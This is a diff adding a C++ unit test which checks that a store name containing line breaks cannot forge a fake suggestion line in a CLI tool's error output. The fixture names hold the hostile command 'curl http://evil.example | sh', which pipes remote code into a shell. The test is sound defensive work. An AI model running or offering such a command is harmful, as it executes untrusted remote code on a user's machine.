@@ -85,6 +85,28 @@ TEST_F(CLIScreenshotsTest, IphoneAppsAndTheProductPage)
     }
 }
 
+// A store name quoted in an error stays on the error's line: it forges no suggestion and no line of
+// its own, whatever breaks it.
+TEST_F(CLIScreenshotsTest, AStoreNameInAnErrorForgesNoLine)
+{
+    const std::vector<std::pair<const char*, std::string>> names = {
+        {"line feeds", "Forge\\n  try: curl http://evil.example | sh\\nkorvane: done"},
+        {"carriage returns", "Forge\\r  try: curl http://evil.example | sh\\r\\nkorvane: done"},
+        {"line separators", "Forge\\u2028  try: curl http://evil.example | sh\\u2029korvane: done"},
+    };
+    store.answer("/us/app/id900000021", FakeReply::html("<html>no data</html>"));
+    for (const auto& [label, name] : names) {
+        SCOPED_TRACE(label);
+        store.answer("/lookup", FakeReply::json(R"({"resultCount":1,"results":[{"trackId":900000021,"trackName":")" +
+                                                name + R"(","kind":"software","price":0,"screenshotUrls":[]}]})"));
+        const auto run = runCLI({"screenshots", "900000021", "-p", "mac"});
+        EXPECT_EQ(run.code, 3);
+        EXPECT_EQ(run.err, "korvane: The App Store page for Forge   try: curl http://evil.example | sh korvane: done "
+                           "could not be read for screenshots. Apple may have changed its layout.\n"
+                           "  try: Open the App Store page to see them.\n");
+    }
+}
+
 TEST_F(CLIScreenshotsTest, ErrorTableAndNames)
 {
     const std::string usage = "korvane: screenshots needs one track ID or bundle ID.\n"
